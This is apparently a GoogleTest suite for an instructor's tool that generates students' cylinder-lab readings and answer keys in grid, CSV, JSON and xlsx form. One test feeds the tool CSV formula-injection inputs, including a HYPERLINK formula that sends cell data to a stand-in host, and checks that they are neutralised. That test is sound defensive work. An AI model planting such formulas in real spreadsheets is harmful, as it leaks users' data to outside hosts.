// The instructor's tool through its real binary.
#include "LineEnd.h"
#include "LineEndCases.h"
#include "NameReadingsCases.h"
#include "RunProcess.h"
#include "ToolLocales.h"
#include "Utf8Of.h"
#include "version.h"

#include <gtest/gtest.h>
#include <string>
#include <vector>

namespace {

const std::map<std::string, std::string> kCLocale = {
    {"LC_ALL", kUnset}, {"LC_NUMERIC", kUnset}, {"LANG", "C"}};

ProcessResult Tool(const std::vector<std::string>& arguments, const std::string& input = {},
                   const std::map<std::string, std::string>& environment = kRussianLocale) {
    return RunProcess(READINGS_TOOL, arguments, input, environment);
}

const std::string kHeaderRows = "ДЛИНА ЦИЛИНДРА h, мм)\t",
                  kDiameterRow = "ДИАМЕТР ЦИЛИНДРА d,(мм)\t",
                  kDensityRow =
                      "ПЛОТНОСТЬ МАТЕРИАЛА р, г/см3 \t   8,9\t   8,9\t   8,9\t   8,9\t   8,9\n";

// A name's block: the name, the lab window's four rows, an empty line.
std::string Grid(const std::string& name, const std::string& a, char separator) {
    const std::string s(1, separator);
    return name + "\n\t     1\t     2\t     3\t     4\t     5\n" + kHeaderRows + "   " + a + s +
           "4\t   " + a + s + "1\t   " + a + s + "7\t   " + a + s + "7\t   " + a + s + "4\n" +
           kDiameterRow + "   " + a + s + "02\t   " + a + s + "01\t   " + a + "\t   " + a + s +
           "07\t   " + a + s + "04\n" + kDensityRow + "\n";
}

} // namespace

TEST(ReadingsTool, GridMatchesTheLabWindowByteForByte) {
    const ProcessResult result = Tool({"Петров Николай", "", "Ab"});
    ASSERT_EQ(result.exitCode, 0) << result.err;
    EXPECT_EQ(result.out,
              Grid("Петров Николай", "31", ',') + Grid("", "0", ',') + Grid("Ab", "16", ','));
    EXPECT_EQ(result.err, "");
}

TEST(ReadingsTool, SeparatorFromTheLocaleOrTheOption) {
    const std::string name = "Петров Николай";
    EXPECT_EQ(Tool({name}, {}, kCLocale).out, Grid(name, "31", '.'));
    EXPECT_EQ(Tool({"--separator=.", name}).out, Grid(name, "31", '.'));
    EXPECT_EQ(Tool({"--separator", ",", name}, {}, kCLocale).out, Grid(name, "31", ','));
}

TEST(ReadingsTool, RosterFromStandardInput) {
    // CRLF lines, an empty line, spaces that belong to the name, no final newline.
    const ProcessResult result = Tool({}, "Петров Николай\r\n\r\n\n  \nAb");
    ASSERT_EQ(result.exitCode, 0) << result.err;
    // "  " sums to 64: a = 6.
    EXPECT_EQ(result.out,
              Grid("Петров Николай", "31", ',') + Grid("  ", "6", ',') + Grid("Ab", "16", ','));
}

TEST(ReadingsTool, Csv) {
    const ProcessResult result = Tool({"--format=csv", "Петров Николай", "a,\"b"});
    ASSERT_EQ(result.exitCode, 0) << result.err;
    EXPECT_EQ(result.out, "name,S,a,h1,h2,h3,h4,h5,d1,d2,d3,d4,d5,density\r\n"
                          "Петров Николай,-313,31,\"31,4\",\"31,1\",\"31,7\",\"31,7\",\"31,4\","
                          "\"31,02\",\"31,01\",31,\"31,07\",\"31,04\",\"8,9\"\r\n"
                          "\"a,\"\"b\",273,27,\"27,4\",\"27,1\",\"27,7\",\"27,7\",\"27,4\","
                          "\"27,02\",\"27,01\",27,\"27,07\",\"27,04\",\"8,9\"\r\n");
}

TEST(ReadingsTool, CsvWithSemicolonsForRussianSpreadsheets) {
    // The option's value as the next argument, too. ';' sums to 59, 27 more
    // than the space of "Петров Николай": S = -286, a = 28.
    for (const std::string option : {"--delimiter=;", "--delimiter"}) {
        std::vector<std::string> arguments = {"--format=csv", "--key", option};
        if (option == "--delimiter") {
            arguments.push_back(";");
        }
        arguments.push_back("Петров;Николай");
        const ProcessResult result = Tool(arguments);
        ASSERT_EQ(result.exitCode, 0) << result.err;
        EXPECT_EQ(result.out, "name;S;a;h1;h2;h3;h4;h5;d1;d2;d3;d4;d5;density;mean_h;mean_d;mass;"
                              "same_readings\r\n"
                              "\"Петров;Николай\";-286;28;28,4;28,1;28,7;28,7;28,4;28,02;28,01;28;"
                              "28,07;28,04;8,9;28,46;28,028;156,28;\r\n");
    }
}

// The cells of the lab window's table for a base reading `a`, as JSON.
std::string JsonCells(const std::string& a, const std::string& s) {
    return "[[\"\", \"     1\", \"     2\", \"     3\", \"     4\", \"     5\"], "
           "[\"ДЛИНА ЦИЛИНДРА h, мм)\", \"   " +
           a + s + "4\", \"   " + a + s + "1\", \"   " + a + s + "7\", \"   " + a + s +
           "7\", \"   " + a + s + "4\"], [\"ДИАМЕТР ЦИЛИНДРА d,(мм)\", \"   " + a + s +
           "02\", \"   " + a + s + "01\", \"   " + a + "\", \"   " + a + s + "07\", \"   " + a + s +
           "04\"], [\"ПЛОТНОСТЬ МАТЕРИАЛА р, г/см3 \", \"   8,9\", \"   8,9\", "
           "\"   8,9\", \"   8,9\", \"   8,9\"]]";
}

TEST(ReadingsTool, JsonWithAnswerKey) {
    // Numbers with a point whatever the separator; the cells with the
    // separator, as the window shows them.
    const ProcessResult result =
        Tool({"--format=json", "--key", "--separator=;", "Петров Николай", "tab\there"});
    ASSERT_EQ(result.exitCode, 0) << result.err;
    EXPECT_EQ(result.out, "[\n"
                          "  {\"name\": \"Петров Николай\", \"S\": -313, \"a\": 31, "
                          "\"lengths\": [31.4, 31.1, 31.7, 31.7, 31.4], "
                          "\"diameters\": [31.02, 31.01, 31, 31.07, 31.04], "
                          "\"density\": 8.9, \"mean_h\": 31.46, \"mean_d\": 31.028, "
                          "\"mass\": 211.71, \"cells\": " +
                              JsonCells("31", ";") +
                              "},\n"
                              "  {\"name\": \"tab\\there\", \"S\": 740, \"a\": 74, "
                              "\"lengths\": [74.4, 74.1, 74.7, 74.7, 74.4], "
                              "\"diameters\": [74.02, 74.01, 74, 74.07, 74.04], "
                              "\"density\": 8.9, \"mean_h\": 74.46, \"mean_d\": 74.028, "
                              "\"mass\": 2852.30, \"cells\": " +
                              JsonCells("74", ";") +
                              "}\n"
                              "]\n");
    EXPECT_EQ(Tool({"--format=json"}, "").out, "[]\n");
}

TEST(ReadingsTool, GridAnswerKey) {
    // h = 31.46 mm, d = 31.028 mm: 8.9 * pi * 3.1028^2 * 3.146 / 4 = 211.712... g
    const ProcessResult result = Tool({"--key", "Петров Николай"});
    ASSERT_EQ(result.exitCode, 0) << result.err;
    const std::string grid = Grid("Петров Николай", "31", ',');
    EXPECT_EQ(result.out,
              grid.substr(0, grid.size() - 1) +
                  "h среднее, мм\t31,46\nd среднее, мм\t31,028\nмасса m, г\t211,71\n\n");
}

TEST(ReadingsTool, AnswerKeyWithAMultiByteSeparator) {
    const ProcessResult result =
        Tool({"--key", "--format=csv", "--separator=\u066b", "Петров Николай"});
    ASSERT_EQ(result.exitCode, 0) << result.err;
    EXPECT_NE(result.out.find(",31\u066b4,31\u066b1,"), std::string::npos) << result.out;
    EXPECT_TRUE(result.out.ends_with(",8\u066b9,31\u066b46,31\u066b028,211\u066b71,\r\n"))
        << result.out;
}

TEST(ReadingsTool, KeyNamesTheStudentsWithTheSameReadings) {
    // Петров Николай, Сидорова Анна and Соколов Андрей have a = 31, Иванов
    // Иван 29; a name given twice is one student.
    const ProcessResult result = Tool({"--key", "--format=csv", "Петров Николай", "Сидорова Анна",
                                       "Иванов Иван", "Соколов Андрей", "Петров Николай"});
    ASSERT_EQ(result.exitCode, 0) << result.err;
    std::vector<std::string> lastFields;
    for (std::size_t start = 0; start < result.out.size();) {
        const std::size_t end = result.out.find("\r\n", start);
        const std::string line = result.out.substr(start, end - start);
        // The names hold no quote: a quoted field is the text between two.
        const std::size_t open = line.ends_with('"') ? line.rfind(",\"") + 1 : line.rfind(',');
        std::string field = line.substr(open + 1);
        if (line.ends_with('"')) {
            field.pop_back();
        }
        lastFields.push_back(field);
        start = end + 2;
    }
    EXPECT_EQ(lastFields, (std::vector<std::string>{
                              "same_readings", "Сидорова Анна, Соколов Андрей",
                              "Петров Николай, Соколов Андрей", "", "Петров Николай, Сидорова Анна",
                              "Сидорова Анна, Соколов Андрей"}));
}

TEST(ReadingsTool, ByteOrderMarks) {
    // The mark an export puts at the start of standard input is no part of
    // the first name. Anywhere else, a name's first character included, it
    // is U+FEFF, a character without a byte (63, '?'), as in the lab
    // window; the report repeats the name as given.
    struct Case {
        const char* what;
        std::string input;
        std::string record;
    };
    const Case cases[] = {
        {"at the start of the input",
         "\xef\xbb\xbf"
         "Ab\n",
         "\r\nAb,163,16,"},
        {"a second one at the start",
         "\xef\xbb\xbf\xef\xbb\xbf"
         "Ab\n",
         "\r\n\xef\xbb\xbf"
         "Ab,226,22,"},
        {"at the start of a later line",
         "Cd\n\xef\xbb\xbf"
         "Ab\n",
         "\r\n\xef\xbb\xbf"
         "Ab,226,22,"},
        {"inside a name",
         "A\xef\xbb\xbf"
         "b\n",
         "\r\nA\xef\xbb\xbf"
         "b,226,22,"},
    };
    for (const Case& c : cases) {
        const ProcessResult result = Tool({"--format=csv"}, c.input);
        ASSERT_EQ(result.exitCode, 0) << c.what << ": " << result.err;
        EXPECT_NE(result.out.find(c.record), std::string::npos) << c.what << ": " << result.out;
    }
}

TEST(ReadingsTool, HelpAndVersion) {
    const ProcessResult help = Tool({"--help"});
    EXPECT_EQ(help.exitCode, 0);
    EXPECT_NE(help.out.find("Usage: cylinder-lab-readings"), std::string::npos);
    EXPECT_NE(help.out.find("rounded to 0.01 g"), std::string::npos);
    EXPECT_NE(help.out.find("a name that begins with \"-\" follows \"--\""), std::string::npos);
    EXPECT_NE(help.out.find("--delimiter=D"), std::string::npos);
    EXPECT_NE(help.out.find("\"Плотность, г/см³\""), std::string::npos);
    const ProcessResult version = Tool({"--version"});
    EXPECT_EQ(version.exitCode, 0);
    EXPECT_EQ(version.out, "cylinder-lab-readings " CYLINDER_LAB_VERSION "\n");
}

TEST(ReadingsTool, BadInputPrintsNothingAndExitsWithTwo) {
    struct Case {
        std::vector<std::string> arguments;
        std::string input;
        std::string message;
    };
    const Case cases[] = {
        {{"--colour"}, "", "unknown option '--colour'"},
        {{"--format=xml", "A"}, "", "unknown format 'xml'"},
        {{"--format"}, "", "option --format needs a value"},
        {{"--key=yes", "A"}, "", "unknown key 'yes': use --key or --key=full"},
        {{"--separator=ab", "A"}, "", "exactly one character"},
        {{"--separator=", "A"}, "", "exactly one character"},
        {{"--separator=5", "A"}, "", "not '5' (a digit)"},
        {{"--separator=\t", "A"}, "", "(a control character)"},
        {{"--separator=\u00a0", "A"}, "", "(a space)"},
        {{"A", "\xff"}, "", "argument 2 is not valid UTF-8"},
        {{"--", "\xed\xa0\x80"}, "", "argument 2 is not valid UTF-8"},
        {{"--output", "\xff", "A"}, "", "argument 2 is not valid UTF-8"},
        {{}, "Петров\nИванов\n\xc0\xaf\n", "line 3 of standard input is not valid UTF-8"},
        {{}, "ok\r\n\r\n\xe2\x82\r\n", "line 3 of standard input"},
        {{}, "\xcf\xe5\xf2\xf0\xee\xe2\n", "e.g. --input-encoding=windows-1251"},
        // A name cannot hold a line end, nor can the lab window's name box
        // (every line end is in the LineEnd cases below).
        {{"--format=csv", "--", "Петров\r"}, "", "argument 3 is a name with a line end"},
        {{}, "ok\r\nПетров\rИванов\r\n", "line 2 of standard input holds a line end"},
        // Options that make no sense together.
        {{"--check=results.csv", "Петров"}, "", "give no names"},
        {{"--check=results.csv", "--format=grid"}, "", "as csv or xlsx: --format=grid, --format="},
        {{"--check=results.csv", "--format=json"}, "", "as csv or xlsx: --format=grid, --format="},
        {{"--check=results.csv", "--key"}, "", "json, --key and --separator do not apply"},
        {{"--check=results.csv", "--separator=,"}, "", "json, --key and --separator do not apply"},
        {{"--check=results.csv", "--format=xlsx", "--separator=,"}, "", "--separator do not apply"},
        {{"--check=results.csv", "--format=xlsx", "--delimiter=;"}, "", "to --format=csv only"},
        {{"--input-encoding=windows-1251", "Петров"}, "", "not for names given as arguments"},
        {{"--format=xlsx", "--separator=,", "A"}, "", "--separator does not apply"},
        {{"--delimiter=;", "A"}, "", "it applies to --format=csv only"},
        {{"--format=json", "--delimiter=,", "A"}, "", "it applies to --format=csv only"},
        {{"--format=xlsx", "--delimiter=;", "A"}, "", "it applies to --format=csv only"},
        {{"--format=csv", "--delimiter=\t", "A"}, "", "unknown delimiter '\t': use ',' or ';'"},
        {{"--format=csv", "--delimiter=:", "A"}, "", "unknown delimiter ':'"},
        {{"--format=csv", "--delimiter=;;", "A"}, "", "unknown delimiter ';;'"},
        {{"--format=csv", "--delimiter=", "A"}, "", "unknown delimiter ''"},
        {{"--format=csv", "--delimiter"}, "", "option --delimiter needs a value"},
        {{"--output=", "A"}, "", "option --output needs a value"},
        {{"--check="}, "", "option --check needs a value"},
        {{"--input-encoding="}, "", "option --input-encoding needs a value"},
    };
    for (const Case& c : cases) {
        const ProcessResult result = Tool(c.arguments, c.input);
        EXPECT_EQ(result.exitCode, 2) << c.message;
        EXPECT_EQ(result.out, "") << c.message;
        EXPECT_NE(result.err.find(c.message), std::string::npos) << result.err;
    }
}

// The window keeps the first line of a name; the tool refuses a name of
// more, as an argument or a roster's line, and takes a name of one.
TEST(ReadingsTool, NamesWithLineEnds) {
    for (const LineEndCase& c : kLineEndCases) {
        std::string name = Utf8Of(c.text);
        const bool oneLine = c.firstLineUnits == kOneLine;
        const ProcessResult argument = Tool({"--", name}, "");
        EXPECT_EQ(argument.exitCode, oneLine ? 0 : 2) << c.what << argument.err;
        if (!oneLine) {
            EXPECT_NE(argument.err.find("argument 2 is a name with a line end"), std::string::npos)
                << argument.err;
        }
        // A roster's line is cut at LF and may end in CR LF: the rest must not
        // hold another line end.
        if (name.find('\n') == std::string::npos && !name.ends_with('\r')) {
            const ProcessResult roster = Tool({}, "ok\n" + name + "\n");
            EXPECT_EQ(roster.exitCode, oneLine ? 0 : 2) << c.what << roster.err;
            if (!oneLine) {
                EXPECT_NE(roster.err.find("line 2 of standard input holds a line end"),
                          std::string::npos)
                    << roster.err;
            }
        }
    }
}

// The names every edition must read alike, given as UTF-8 (a lone
// surrogate as U+FFFD, as a browser encodes it): the tool refuses one of more
// than a line and gives the window's readings for the rest.
TEST(ReadingsTool, SharedNames) {
    for (const NameReadingsCase& c : kNameReadingsCases) {
        const ProcessResult result = Tool({"--format=csv", "--", Utf8Of(c.name)}, "");
        if (FindLineEnd(c.name) != std::u16string_view::npos) {
            EXPECT_EQ(result.exitCode, 2) << c.what;
            continue;
        }
        ASSERT_EQ(result.exitCode, 0) << c.what << result.err;
        const std::int64_t a = (c.firstLineSum < 0 ? -c.firstLineSum : c.firstLineSum) / 10;
        EXPECT_NE(
            result.out.find("," + std::to_string(c.firstLineSum) + "," + std::to_string(a) + ","),
            std::string::npos)
            << c.what << result.out;
    }
}

TEST(ReadingsTool, UnreadableInput) {
    // A directory as standard input cannot be read.
    const ProcessResult result =
        RunProcess("/bin/sh", {"-c", std::string("exec '") + READINGS_TOOL + "' < /"});
    EXPECT_EQ(result.exitCode, 2);
    EXPECT_EQ(result.out, "");
    EXPECT_NE(result.err.find("cannot read standard input"), std::string::npos) << result.err;
}

TEST(ReadingsTool, OutputThatCannotBeWrittenIsAFailure) {
    const ProcessResult result =
        RunProcess("/bin/sh", {"-c", std::string("exec '") + READINGS_TOOL + "' A > /dev/full"});
    EXPECT_EQ(result.exitCode, 1);
    EXPECT_NE(result.err.find("cannot write the output"), std::string::npos) << result.err;
}

TEST(ReadingsTool, DashDashEndsOptions) {
    const ProcessResult result = Tool({"--format=csv", "--", "--key"});
    ASSERT_EQ(result.exitCode, 0) << result.err;
    // A name, written as text.
    EXPECT_NE(result.out.find("\r\n'--key,"), std::string::npos) << result.out;
}

// A student's text that a spreadsheet would run as a formula reaches the
// teacher's csv as text, in the readings and in the check; the byte sum,
// a number, keeps its sign.
TEST(ReadingsTool, NoCsvFieldIsAFormula) {
    const ProcessResult readings = Tool({"--format=csv", "--", "=1+1", "Петров Николай"});
    ASSERT_EQ(readings.exitCode, 0) << readings.err;
    EXPECT_NE(readings.out.find("\r\n'=1+1,"), std::string::npos) << readings.out;
    EXPECT_NE(readings.out.find("\r\nПетров Николай,-313,31,"), std::string::npos) << readings.out;

    const ProcessResult check =
        RunProcess(READINGS_TOOL, {"--check=-"},
                   "name,mean_h\r\n\"=HYPERLINK(\"\"http://x/\"\"&A1)\",@SUM(A1)\r\n");
    ASSERT_EQ(check.exitCode, 0) << check.err;
    EXPECT_NE(check.out.find("\r\n\"'=HYPERLINK(\"\"http://x/\"\"&A1)\","), std::string::npos)
        << check.out;
    EXPECT_NE(check.out.find(",'@SUM(A1),"), std::string::npos) << check.out;
}

TEST(ReadingsTool, KeyBeyondTheExactRangeIsRefusedBeforeAnyOutput) {
    // Reports for many names come first, more than one piece of output.
    std::string roster;
    for (int i = 0; i < 3000; ++i) {
        roster += "Студент " + std::to_string(i) + "\n";
    }
    roster += std::string(2'000'000, 'A') + "\nПетров\n";
    for (const std::string format : {"grid", "csv", "json", "xlsx"}) {
        const ProcessResult result = Tool({"--key", "--format=" + format}, roster);
        EXPECT_EQ(result.exitCode, 2) << format;
        EXPECT_EQ(result.out, "") << format;
        EXPECT_NE(result.err.find("(2000000 bytes) is too long for an exact answer key"),
                  std::string::npos)
            << result.err;
    }
}
